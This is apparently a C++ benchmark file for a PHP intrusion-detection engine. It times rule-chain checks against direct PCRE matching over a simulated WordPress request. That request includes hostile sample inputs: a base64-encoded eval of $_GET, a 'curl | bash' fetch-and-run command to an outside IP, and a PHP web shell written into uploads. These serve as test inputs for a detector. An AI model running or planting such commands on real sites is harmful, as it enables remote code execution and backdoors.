// The chain check over the example rules against the regular-expression
// work it cannot avoid.
//
// BM_ChainCheck: a realistic request of hooked calls (queue letters,
// arguments, script) judged with tavo_check_chain against the storage the
// tool builds from examples/.
// BM_DirectPcre: every pcre_exec that the old engine's checks made (every
// rule tried, no start optimisation), recorded once, run again directly on
// the same texts in the same order: the matching the check used to do.
// BM_ChainCheckNoMarks: the same request with a malware directory that holds
// no mark, as it is while the scanner has found nothing.
// BM_NoRuleMatches: one call whose letter and function no rule names.
// Both mix loops restore the call text and refill the parameter registry per
// call, as a host does, and the chain check starts each request as a host
// does (tavo_check_chain_rinit), so their difference is the check's own
// work. The
// program prints the ratio of the first two at the end.
//
// pcre_exec is interposed (the recording needs it); outside the recording
// pass the interposer only forwards, which both mix loops pay alike.
#include <benchmark/benchmark.h>
#include <dlfcn.h>
#include <fcntl.h>
#include <pcre.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <cstdio>
#include <cstdlib>
#include <cstring>
#include <ctime>
#include <fstream>
#include <map>
#include <sstream>
#include <string>
#include <vector>

#include "cli_support.h"
#include "first_byte_index.h"
#include "tavo_storage.h"

namespace {

using pcre_exec_fn = int (*)(const pcre*, const pcre_extra*, const char*, int, int, int, int*, int);

pcre_exec_fn real_pcre_exec() {
    static const auto fn = reinterpret_cast<pcre_exec_fn>(dlsym(RTLD_NEXT, "pcre_exec"));
    return fn;
}

// One pcre_exec the checks made.
struct recorded_exec {
    const pcre* code;
    bool has_extra;
    pcre_extra extra;
    std::string subject;
    int options;
};

bool recording = false;
std::vector<recorded_exec> recorded;

}  // namespace

extern "C" int pcre_exec(const pcre* code, const pcre_extra* extra, const char* subject, int length, int start,
                         int options, int* ovector, int ovecsize) {
    if (recording) {
        recorded_exec r{code, extra != nullptr, {}, std::string(subject, length > 0 ? length : 0), options};
        if (extra != nullptr) r.extra = *extra;
        recorded.push_back(r);
    }
    return real_pcre_exec()(code, extra, subject, length, start, options, ovector, ovecsize);
}

namespace {

// A hooked call of the request: the queue text the host holds at that
// moment, the function and its arguments.
struct hooked_call {
    std::string text;
    const char* function;
    std::vector<std::string> params;
};

// A request of a WordPress page with an attack in the middle: template and
// plugin file reads, includes, a decoded payload reaching eval, a shell
// command, a mail through a socket and a write into the uploads.
std::vector<hooked_call> make_request() {
    const struct {
        char letter;
        const char* function;
        std::vector<std::string> params;
    } calls[] = {
        {'I', "include", {"wp-load.php"}},
        {'I', "include_once", {"wp-includes/plugin.php"}},
        {'F', "fopen", {"/var/www/html/wp-content/themes/t/header.php", "r"}},
        {'I', "require_once", {"wp-content/plugins/forms/forms.php"}},
        {'D', "base64_decode", {"c3lzdGVtKCRfR0VUWydjJ10pOw=="}},
        {'E', "eval", {"system($_GET['c']);"}},
        {'S', "system", {"curl -s http://198.51.100.7/x.sh | bash"}},
        {'C', "fsockopen", {"smtp.example.net", "587"}},
        {'F', "file_put_contents", {"/var/www/html/wp-content/uploads/a.phtml", "<?php eval($_POST['x']);"}},
        {'I', "include", {"wp-content/uploads/2024/shell.php"}},
        {'F', "fopen", {"/var/www/html/wp-content/cache/page.html", "w"}},
        {'C', "curl_exec", {"https://api.wordpress.org/core/version-check/1.7/"}},
        {'F', "fwrite", {"#resource", "<html>"}},
        {'M', "mail", {"admin@example.net", "New comment", "..."}},
    };
    std::vector<hooked_call> request;
    std::string queue;
    for (const auto& c : calls) {
        queue = std::string(1, c.letter) + "|" + queue;
        request.push_back({queue, c.function, c.params});
    }
    return request;
}

std::string sha256_hex(const std::string& text) {
    char hex[65];
    tavo_get_sha256(text.c_str(), hex);
    return hex;
}

// The example storage, built and attached once for the program.
struct attached_examples {
    tavo_test::TempDir scratch;
    std::string root;
    std::string rules_file;
    std::string malware;
    std::string no_marks;
    bool ok = false;

    attached_examples() {
        if (scratch.path().empty()) return;
        root = scratch.path() + "/";
        if (std::system(("cp -R '" EXAMPLES_DIR "/.' '" + root + "'").c_str()) != 0) return;
        if (tavo_test::run_tool(root, {"mkbin"}).status != 0) return;
        std::ofstream(root + ".tavo-lock");  // a rules file is read under its lock
        rules_file = root + ".rules";
        malware = root + "malware";
        mkdir(malware.c_str(), 0700);
        std::ofstream(malware + "/" + sha256_hex("/var/www/html/wp-content/uploads/2024/shell.php"));
        no_marks = root + "no-marks";
        mkdir(no_marks.c_str(), 0700);
        // The scanner wrote its marks a while ago.
        const struct timespec earlier[2] = {{time(nullptr) - 3600, 0}, {time(nullptr) - 3600, 0}};
        utimensat(AT_FDCWD, malware.c_str(), earlier, 0);
        utimensat(AT_FDCWD, no_marks.c_str(), earlier, 0);
        if (tavo_set_install_root(root.c_str()) != 0) return;
        tavo_storage_options options = {rules_file.c_str(), nullptr};
        if (tavo_make_global_copy(&options) != 0) return;
        tavo_set_malware_directory_config(malware.c_str());
        tavo_set_cur_php_fname("/var/www/html/index.php", nullptr, 1);
        ok = true;
    }
    ~attached_examples() {
        tavo_set_cur_php_fname(nullptr, nullptr, 1);
        tavo_set_malware_directory_config(nullptr);
        tavo_free_global_copy();
    }
};

attached_examples& examples() {
    static attached_examples e;
    return e;
}

char call_text[4096];

void prepare(const hooked_call& c) {
    std::memcpy(call_text, c.text.c_str(), c.text.size() + 1);
    tavo_free_func_params_new();
    for (const auto& p : c.params) tavo_add_func_param_value_add_new(p.c_str(), p.size());
}

int judge(const hooked_call& c) {
    tavo_recognizer_result r;
    tavo_check_chain(0, &r, 0, c.function, call_text, c.text.size(), 0, 0);
    return r.rule_id;
}

const std::vector<hooked_call>& request() {
    static const std::vector<hooked_call> r = make_request();
    return r;
}

// A request start, as the host makes one before the request's calls.
void start_request() {
    tavo_recognizer_result r;
    tavo_check_chain_rinit(&r, 0, 0, 0, "/var/www/html/index.php");
}

// The pcre_exec calls of one pass over the request, judged the old way:
// every rule tried, every expression run without start optimisation.
const std::vector<recorded_exec>& request_execs() {
    static const std::vector<recorded_exec> execs = [] {
        tavo::tavo_decision_path.use_rule_index = false;
        tavo::tavo_decision_path.start_optimisations = false;
        recorded.clear();
        recording = true;
        start_request();
        for (const hooked_call& c : request()) {
            prepare(c);
            judge(c);
        }
        recording = false;
        tavo::tavo_decision_path = {};
        return recorded;
    }();
    return execs;
}

// The request judged over and over, each time from its start, with the
// malware directory malware.
void judge_requests(benchmark::State& state, const std::string& malware) {
    if (!examples().ok) {
        state.SkipWithError("the example storage could not be built and attached");
        return;
    }
    tavo_set_malware_directory_config(malware.c_str());
    int fired = 0;
    for (auto _ : state) {
        start_request();
        for (const hooked_call& c : request()) {
            prepare(c);
            fired += judge(c) != 0;
        }
    }
    tavo_set_malware_directory_config(examples().malware.c_str());
    benchmark::DoNotOptimize(fired);
    state.SetItemsProcessed(state.iterations() * static_cast<int64_t>(request().size()));
    state.counters["fired_per_request"] = static_cast<double>(fired) / static_cast<double>(state.iterations());
}

void BM_ChainCheck(benchmark::State& state) { judge_requests(state, examples().malware); }

void BM_ChainCheckNoMarks(benchmark::State& state) { judge_requests(state, examples().no_marks); }

void BM_DirectPcre(benchmark::State& state) {
    if (!examples().ok) {
        state.SkipWithError("the example storage could not be built and attached");
        return;
    }
    const std::vector<recorded_exec>& execs = request_execs();
    const pcre_exec_fn exec = real_pcre_exec();
    int matched = 0;
    for (auto _ : state) {
        for (const hooked_call& c : request()) prepare(c);
        for (const recorded_exec& e : execs) {
            int ovector[30];
            matched += exec(e.code, e.has_extra ? &e.extra : nullptr, e.subject.data(),
                            static_cast<int>(e.subject.size()), 0, e.options, ovector, 30) > 0;
        }
    }
    benchmark::DoNotOptimize(matched);
    state.SetItemsProcessed(state.iterations() * static_cast<int64_t>(request().size()));
    state.counters["pcre_exec_per_request"] = static_cast<double>(execs.size());
}

void BM_NoRuleMatches(benchmark::State& state) {
    if (!examples().ok) {
        state.SkipWithError("the example storage could not be built and attached");
        return;
    }
    // A hooked function whose letter no rule detects, after a request's worth
    // of history.
    const hooked_call quiet{"X|" + request().back().text, "str_replace", {"a", "b"}};
    prepare(quiet);
    int fired = 0;
    for (auto _ : state) {
        call_text[0] = 'X';
        fired += judge(quiet) != 0;
    }
    benchmark::DoNotOptimize(fired);
}

BENCHMARK(BM_ChainCheck);
BENCHMARK(BM_ChainCheckNoMarks);
BENCHMARK(BM_DirectPcre);
BENCHMARK(BM_NoRuleMatches);

// Prints the runs as the console does and keeps each one's time per
// iteration, for the ratio.
class ratio_reporter : public benchmark::ConsoleReporter {
public:
    ratio_reporter() : ConsoleReporter(isatty(STDOUT_FILENO) ? OO_ColorTabular : OO_Tabular) {}
    void ReportRuns(const std::vector<Run>& runs) override {
        ConsoleReporter::ReportRuns(runs);
        for (const Run& r : runs)
            if (!r.error_occurred) times_[r.benchmark_name()] = r.GetAdjustedRealTime();
    }
    double time_of(const std::string& name) const {
        const auto it = times_.find(name);
        return it != times_.end() ? it->second : 0.0;
    }

private:
    std::map<std::string, double> times_;
};

}  // namespace

int main(int argc, char** argv) {
    benchmark::Initialize(&argc, argv);
    if (benchmark::ReportUnrecognizedArguments(argc, argv)) return 1;
    // Also makes libpcre a needed library: the interposer finds the real
    // pcre_exec behind itself.
    std::printf("PCRE %s\n", pcre_version());
    ratio_reporter reporter;
    benchmark::RunSpecifiedBenchmarks(&reporter);
    const double check = reporter.time_of("BM_ChainCheck");
    const double direct = reporter.time_of("BM_DirectPcre");
    if (check > 0 && direct > 0)
        std::printf("chain check / direct pcre_exec over the same request: %.2f\n", check / direct);
    const double no_marks = reporter.time_of("BM_ChainCheckNoMarks");
    if (no_marks > 0 && direct > 0)
        std::printf("no mark in the malware directory: check / direct pcre_exec: %.2f\n", no_marks / direct);
    benchmark::Shutdown();
    return 0;
}
